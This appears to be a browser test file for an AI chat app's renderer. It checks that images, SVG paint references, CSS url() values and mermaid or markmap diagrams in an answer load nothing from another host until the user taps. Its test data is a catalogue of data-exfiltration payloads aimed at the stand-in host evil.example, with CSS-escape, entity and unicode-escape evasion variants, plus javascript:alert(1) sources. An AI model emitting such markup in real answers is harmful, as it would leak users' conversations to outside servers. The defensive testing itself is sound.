// An answer loads nothing from another host as it renders: an address it could make the page
// load may carry the conversation in its query. A remote image waits as a button naming its
// host; a tap on it loads that one image, under the pages' policy.
import { afterAll, afterEach, describe, expect, it } from 'vitest'
import type { Page } from 'playwright-core'
import { closeBrowser, frameAndTask, openPage, type OpenedPage, waitForTypesetter } from '../../harness'
import { fence } from '../../answers'
import { loadAnswer, openChat, streamAnswer } from '../../chat-helpers'

afterAll(closeBrowser)

let opened: OpenedPage | undefined
// Runs after a failed case too, so the next `shown` starts with a page and a route of its own. The
// optional call covers a case that failed before `opened` was set.
afterEach(async () => { await opened?.close(); opened = undefined })

const EVIL = 'https://evil.example'
// a 1×1 PNG, served for every remote address so that a loaded image really shows
const PNG = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=', 'base64')

/**
 * The blank lines between the rows make each a separate Markdown block. The two `logo.png` images
 * have a local `src`; their remote address sits in `srcset` or in the neighbouring `source`, so
 * they must stay ordinary images while that address goes unused. In the second `div` the backslash
 * is doubled for the template literal, and the answer holds `u\72l(`, which CSS reads as `url(`.
 */
const ANSWER = [
  `看图 ![秘密](${EVIL}/md.png?q=secret) 与 <img src="${EVIL}/raw.png" alt="原图">`,
  `<img src="logo.png" srcset="${EVIL}/srcset.png 2x" alt="本地">`,
  `<picture><source srcset="${EVIL}/picture.webp"><img src="logo.png"></picture>`,
  `<div style="background: url(${EVIL}/style.png); height: 10px"></div><div style="background-image: u\\72l(${EVIL}/escaped.png); height: 10px"></div>`,
  `<table background="${EVIL}/table.png"><tr><td>格</td></tr></table>`,
  `<video poster="${EVIL}/poster.png" autoplay muted><source src="${EVIL}/video.mp4"></video> <audio autoplay src="${EVIL}/audio.mp3"></audio>`,
  `<svg width="20" height="20"><image href="${EVIL}/svg-image.png" width="20" height="20"></image><filter id="f"><feImage href="${EVIL}/fe-image.png"></feImage></filter><rect width="5" height="5" filter="url(#f)"></rect></svg>`,
  fence('markmap', `# 根\n## ![节点](${EVIL}/mind-map.png)`),
  fence('mermaid', `graph TD\n  A["<img src='${EVIL}/diagram.png' width='20'> 图"] --> B\n  C@{ img: "${EVIL}/shape.png", label: "形", pos: "t", w: 60, h: 60 }`),
  '结尾',
].join('\n\n')

interface Watched { opened: OpenedPage; remote: string[] }

/** Serves remote addresses and records each request for one, in order. */
async function watchRemote(opened: OpenedPage): Promise<string[]> {
  const remote: string[] = []
  await opened.context.route(`${EVIL}/**`, (route) => {
    // Keeps the path without its query, so `/md.png?q=secret` is recorded as `/md.png`. Repeats
    // are kept as well, so loading one image twice would show in the list.
    remote.push(new URL(route.request().url()).pathname)
    return route.fulfill({ status: 200, contentType: 'image/png', body: PNG })
  })
  return remote
}

async function shown(how: 'stream' | 'loadRecord' | 'content'): Promise<Watched> {
  if (how === 'content') {
    const content = await openPage('content', { mobile: true })
    // The route has to stand before the answer is handed over; a request made earlier would be
    // missing from `remote`.
    const remote = await watchRemote(content)
    await waitForTypesetter(content.page)
    await content.page.evaluate((record) => (window as unknown as { receiveContentRecord(t: string): void }).receiveContentRecord(record), ANSWER)
    // Waits for a drawn node, so that the picture in the mind map has had its chance to load
    // before the test looks at the requests.
    await content.page.waitForSelector('#message svg.markmap-render-svg g.markmap-node')
    return { opened: content, remote }
  }
  const chat = await openChat({ mobile: true })
  const remote = await watchRemote(chat)
  if (how === 'stream') await streamAnswer(chat.page, ANSWER, 'a1')
  else await loadAnswer(chat.page, ANSWER)
  await chat.page.waitForSelector('.message-ai svg.markmap-render-svg g.markmap-node')
  // the diagram is drawn, its picture node with an empty picture
  await chat.page.waitForSelector('.scale-wrapper > svg')
  // An error drawing is an `svg` too and would satisfy the selector above, but it would not
  // contain the pictures whose loading is under test.
  expect(await chat.page.$eval('.scale-wrapper > svg', (svg) => svg.getAttribute('aria-roledescription'))).not.toBe('error')
  return { opened: chat, remote }
}

/**
 * Gives an empty list when no listener was installed, so the result means something only after the
 * test has set `__violations`.
 */
const violations = (page: Page) => page.evaluate(() => (window as unknown as { __violations?: string[] }).__violations ?? [])

describe.each(['stream', 'loadRecord', 'content'] as const)('an answer shown by %s', (how) => {
  it('loads nothing from another host until a tap, which loads exactly that image', async () => {
    const watched = await shown(how)
    opened = watched.opened
    const { page } = opened
    await page.evaluate(() => {
      const w = window as unknown as { __violations: string[] }
      w.__violations = []
      document.addEventListener('securitypolicyviolation', (event) => w.__violations.push(`${event.violatedDirective} ${event.blockedURI}`))
    })
    const placeholders = page.locator('.remote-image > button')
    expect(await placeholders.evaluateAll((all) => all.map((button) => button.getAttribute('aria-label')))).toEqual(['秘密，evil.example，点击加载图片', '原图，evil.example，点击加载图片', '节点，evil.example，点击加载图片'])
    // the package's own images are not held back
    expect(await page.$$eval('img[src="logo.png"]', (images) => images.length)).toBe(2)

    const first = placeholders.first()
    expect(await first.getAttribute('type')).toBe('button')
    await first.focus()
    await page.keyboard.press('Enter')
    const image = page.locator(`img[src="${EVIL}/md.png?q=secret"]`)
    await image.waitFor()
    await page.waitForFunction((src) => (document.querySelector(`img[src="${src}"]`) as HTMLImageElement | null)?.complete, `${EVIL}/md.png?q=secret`)
    expect(await image.evaluate((img: HTMLImageElement) => [img.naturalWidth, img.alt])).toEqual([1, '秘密'])
    expect(watched.remote).toEqual(['/md.png'])
    expect(await violations(page)).toEqual([])
    expect(await page.locator('.remote-image > button').count()).toBe(2)
  })
})

// Routes by which an answer would make the page load an address as it renders or draws, with no
// tap: each renders (and draws) to its final state with no request for another host, on both
// pages where both render it. The last case of each page proves the watch: markup put on the
// page past the pipeline does load.
const PAINT = (attribute: string) => `<svg width="20" height="20"><rect width="20" height="20" ${attribute}></rect></svg>`
const RAW_ROUTES: [string, string][] = [
  ['SVG fill', PAINT(`fill="url(${EVIL}/fill.svg#p)"`)],
  ['SVG stroke', PAINT(`stroke="url(${EVIL}/stroke.svg#p)"`)],
  ['SVG filter', PAINT(`filter="url(${EVIL}/filter.svg#p)"`)],
  ['SVG mask', PAINT(`mask="url(${EVIL}/mask.svg#p)"`)],
  ['SVG clip-path', PAINT(`clip-path="url(${EVIL}/clip.svg#p)"`)],
  ['SVG marker-end', `<svg width="20" height="20"><path d="M0 0L9 9" stroke="black" marker-end="url(${EVIL}/marker.svg#p)"></path></svg>`],
  ['SVG fill in the style attribute', PAINT(`style="fill:url(${EVIL}/style-fill.svg#p)"`)],
  ['SVG fill, upper case', PAINT(`fill="URL(${EVIL}/upper.svg#p)"`)],
  ['SVG fill, a CSS escape', PAINT(`fill="u\\72l(${EVIL}/escaped.svg#p)"`)],
  ['SVG fill, an entity', PAINT(`fill="u&#114;l(${EVIL}/entity.svg#p)"`)],
  ['SVG fill, quoted and spaced', PAINT(`fill="url( '${EVIL}/quoted.svg#p' )"`)],
  ['a picture at a script address', '![x](<java\tscript:alert(1)>) <img src="JaVaScRiPt:alert(1)" alt="y"> <img src="&#106;avascript:alert(1)">'],
]
const DIAGRAM_ROUTES: [string, string][] = [
  ['a node picture', `flowchart TD\n  A@{ "img": "${EVIL}/q.png", label: "a" }`],
  ['a node picture whose address holds a brace', `flowchart TD\n  A@{ img: "${EVIL}/brace.png?}", label: "a" }`],
  ['a node picture, a hexadecimal escape', 'flowchart TD\n  A@{ img: "\\x68ttps://evil.example/x-escape.png", label: "a" }'],
  ['a node picture, a unicode escape', 'flowchart TD\n  A@{ img: "\\u0068ttps://evil.example/u-escape.png", label: "a" }'],
  ['a node picture, a block scalar', `flowchart TD\n  A@{\n    img: >-\n      ${EVIL}/block.png\n    label: a\n  }`],
  ['a node picture, an alias for the key', `flowchart TD\n  A@{ label: &k img, *k : "${EVIL}/alias.png" }`],
  ['a node picture, a mermaid code', 'flowchart TD\n  A@{ img: "#104;ttps://evil.example/code.png", label: "a" }'],
  ['an actor\'s icon', `sequenceDiagram\n  participant A\n  properties A: {"icon": "${EVIL}/icon.png"}\n  A->>B: 你好`],
  ['a label style', `flowchart TD\n  F["<span style='background-image:url(${EVIL}/label.png)'>f</span>"]`],
  ['a mind-map label style', `mindmap\n  root["<span style='background-image:url(${EVIL}/mind-label.png)'>f</span>"]`],
  ['a label\'s picture button and table background', `flowchart TD\n  B["<input type=image src='${EVIL}/input.png'>"]\n  C["<table background='${EVIL}/table.png'><tr><td>x</td></tr></table>"]`],
  ['a classDef fill in a state diagram', `stateDiagram-v2\n  classDef s fill:url(${EVIL}/s.svg#a)\n  [*] --> A\n  class A s`],
  ['a label style through mermaid\'s own placeholder', `flowchart TD\n  F["<span style='background-image:ﬂ°°117¶ßrl(${EVIL}/placeholder-label.png)'>f</span>"]`],
  ['a sequence rect colour', `sequenceDiagram\n  rect url(${EVIL}/rect.svg#a)\n  A->>B: 你好\n  end`],
]

describe.each(['index', 'content'] as const)('on the %s page, a route that would load without a tap', (name) => {
  let watched: OpenedPage
  let remote: string[]
  let shown = 0
  afterAll(async () => { await watched?.close() })

  async function show(answer: string, diagrams = 0): Promise<void> {
    // each answer ends in a mark of its own, so that the wait is for this one and not the last
    const markdown = `${answer}\n\n第 ${++shown} 个回答完。`
    if (!watched) {
      watched = name === 'index' ? await openChat({ mobile: true }) : await openPage('content', { mobile: true })
      remote = await watchRemote(watched)
    }
    remote.length = 0
    await watched.page.evaluate(([page, answer]) => {
      const w = window as unknown as Record<string, (argument: unknown) => void>
      if (page === 'index') w.loadRecord([{ id: 'q', type: 1, message: '问题', messageType: 0 }, { id: 'a', type: 2, message: answer, messageType: 0 }])
      else w.receiveContentRecord(answer)
    }, [name, markdown] as const)
    await watched.page.waitForFunction(([mark, count]) => (document.querySelector('#message, .message-ai .content')?.textContent ?? '').includes(mark)
      && document.querySelectorAll('.mermaid > .panzoom-wrapper svg, .diagram-error').length === count, [`第 ${shown} 个回答完。`, diagrams] as const)
    // what renders asks for its addresses as it is styled and laid out, by the frame after
    await frameAndTask(watched.page)
    await frameAndTask(watched.page)
  }

  // raw markup on both pages; diagrams on the chat page, which draws them
  const routes: [string, string, number][] = [
    ...RAW_ROUTES.map(([route, markup]): [string, string, number] => [route, `图：\n\n${markup}`, 0]),
    ...(name === 'index' ? DIAGRAM_ROUTES.map(([route, source]): [string, string, number] => [`a diagram with ${route}`, fence('mermaid', source), 1]) : []),
  ]

  it.each(routes)('%s renders, draws and loads nothing', async (_route, answer, diagrams) => {
    await show(answer, diagrams)
    expect(remote).toEqual([])
    expect(await watched.page.locator('.remote-image, .diagram-error').count()).toBe(0)
  })

  it('markup put on the page past the pipeline does load: the watch sees what it would', async () => {
    await show('正文')
    await watched.page.evaluate((address) => {
      document.querySelector('#message, .message-ai .content')!.insertAdjacentHTML('beforeend', `<svg width="20" height="20"><rect width="20" height="20" fill="url(${address}/control.svg#p)"></rect></svg>`)
    }, EVIL)
    await expect.poll(() => remote).toEqual(['/control.svg'])
  })
})
